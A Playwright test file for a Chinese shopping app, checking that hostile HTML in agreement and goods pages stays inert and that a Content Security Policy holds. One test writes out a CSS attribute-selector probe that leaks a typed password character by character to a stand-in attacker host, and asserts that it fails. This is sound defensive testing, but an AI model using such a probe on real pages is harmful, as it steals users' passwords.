import { expect, test, type Locator, type Page } from '@playwright/test';
import { EVIL, HOSTILE_SNIPPETS, KEPT_SNIPPET } from './hostile_html';
import { SAMPLE_PHONE, agreedBefore } from './support';

/** Records what the page asks of the hostile host and what the policy refused. */
async function watch(page: Page) {
  const evil: string[] = [];
  page.on('request', (request) => {
    if (request.url().startsWith(EVIL)) evil.push(request.url());
  });
  const popups: string[] = [];
  page.on('popup', (popup) => popups.push(popup.url()));
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  return { evil, popups };
}

/** The agreement page, opened as a visitor opens it from the login page, carrying `html`. */
async function openAgreement(page: Page, html: string): Promise<Locator> {
  await agreedBefore(page);
  await page.goto(`/?sampleHtml=${encodeURIComponent(html)}`);
  await page.getByRole('tab', { name: '购物车' }).click();
  await page.getByRole('button', { name: '《用户协议》' }).click();
  const box = page.locator('[data-route="/PrivacyPage"] [data-testid="agreement-html"]');
  await expect(box).toBeAttached();
  await expect(page.getByRole('heading', { name: '用户协议' })).toBeVisible();
  return box;
}

/** The goods page of the sample tea, its description carrying `html`. */
async function openGoods(page: Page, html: string): Promise<Locator> {
  await agreedBefore(page);
  await page.goto(`/?sampleHtml=${encodeURIComponent(html)}#/goodsDetail?goods_id=1001`);
  const box = page.locator('[data-route="/goodsDetail"] [data-testid="goods-details"]');
  await expect(box).toBeAttached({ timeout: 15_000 });
  return box;
}

test.describe('hostile HTML in an agreement stays harmless in its box', () => {
  for (const snippet of HOSTILE_SNIPPETS) {
    test(snippet.name, async ({ page }) => {
      const seen = await watch(page);
      const box = await openAgreement(page, `<p>协议正文</p>${snippet.html}`);
      await expect(box).toContainText('协议正文');
      if (snippet.text) await expect(box).toContainText(snippet.text);
      for (const selector of snippet.absent) await expect(box.locator(selector), selector).toHaveCount(0);

      // Nothing inside reaches beyond the box: every element is drawn within it.
      const outside = await box.evaluate((root) => {
        const frame = root.getBoundingClientRect();
        return [...root.querySelectorAll('*')].filter((el) => {
          const r = el.getBoundingClientRect();
          if (r.width === 0 && r.height === 0) return false;
          return r.left < frame.left - 1 || r.right > frame.right + 1 || r.top < frame.top - 1;
        }).length;
      });
      expect(outside).toBe(0);
      // The app bar above stays the app's own.
      await expect(page.getByRole('button', { name: '返回' }).last()).toBeVisible();

      // A tap on every element inside leads nowhere.
      const before = page.url();
      const count = await box.locator('*').count();
      for (let i = 0; i < Math.min(count, 8); i++) {
        const element = box.locator('*').nth(i);
        if (await element.isVisible()) await element.click({ force: true });
      }
      await page.waitForTimeout(200);
      expect(page.url()).toBe(before);
      await expect(page.getByRole('heading', { name: '用户协议' })).toBeVisible();

      expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined();
      expect(seen.evil).toEqual([]);
      expect(seen.popups).toEqual([]);
    });
  }

  test('the harmless rest of the text is shown as written', async ({ page }) => {
    const box = await openAgreement(page, KEPT_SNIPPET);
    await expect(box.getByRole('heading', { name: '说明' })).toBeVisible();
    await expect(box.getByRole('table')).toContainText('格');
    await expect(box.locator('strong')).toHaveText('加粗');
  });
});

test('a goods description cannot read the password typed on the login page above it', async ({ page }) => {
  const seen = await watch(page);
  // Each keystroke that ends the password in a letter would ask the hostile host for a picture.
  const probe = [...'abcdefghijklmnopqrstuvwxyz0123456789']
    .map((c) => `input[type=password][value$="${c}"]{background:url(${EVIL}/k?${c})}`)
    .join('');
  const box = await openGoods(page, `<style>${probe}</style><p>商品详情</p>`);
  await expect(box).toContainText('商品详情');
  await expect(box.locator('style')).toHaveCount(0);

  // The cart shortcut asks a visitor to log in; the login pages open above the goods page.
  await page.locator('[data-route="/goodsDetail"]').getByText('购物车', { exact: true }).click();
  await page.getByRole('button', { name: '账号密码登录' }).click();
  const field = page.getByPlaceholder('请输入6-20位登录密码');
  await field.fill('abc12345');
  await expect(field).toHaveValue('abc12345');
  expect(await field.getAttribute('value')).toBeNull();
  await page.getByPlaceholder('请输入您的用户名/手机号').fill(SAMPLE_PHONE);
  expect(await page.locator('input[value]').count()).toBe(0);
  expect(seen.evil).toEqual([]);
});

test('the built app carries its Content Security Policy and breaks none of it on the way to a goods page', async ({
  page,
}) => {
  await watch(page);
  const printed: string[] = [];
  page.on('console', (message) => {
    // The browser's own favicon request is no output of the app.
    if (!message.location().url.endsWith('/favicon.ico'))
      printed.push(`${message.type()}: ${message.text()}`);
  });
  await agreedBefore(page);
  // A path no page answers: the not-found page, without a word in the console.
  await page.goto('/#/nowhere');
  await expect(page.locator('[data-route="/nowhere"]')).toBeAttached({ timeout: 15_000 });
  await page.goBack();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("form-action 'none'");

  const grid = page.getByRole('list', { name: '为你推荐' });
  await grid.scrollIntoViewIfNeeded();
  await grid.getByRole('link').first().click();
  await expect(page.locator('[data-route="/goodsDetail"] [data-testid="goods-details"]')).toBeAttached();
  await page.getByRole('button', { name: '返回' }).last().click();
  await expect(grid).toBeVisible();
  await page.waitForTimeout(300);

  expect(await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)).toEqual(
    [],
  );
  expect(printed).toEqual([]);
});
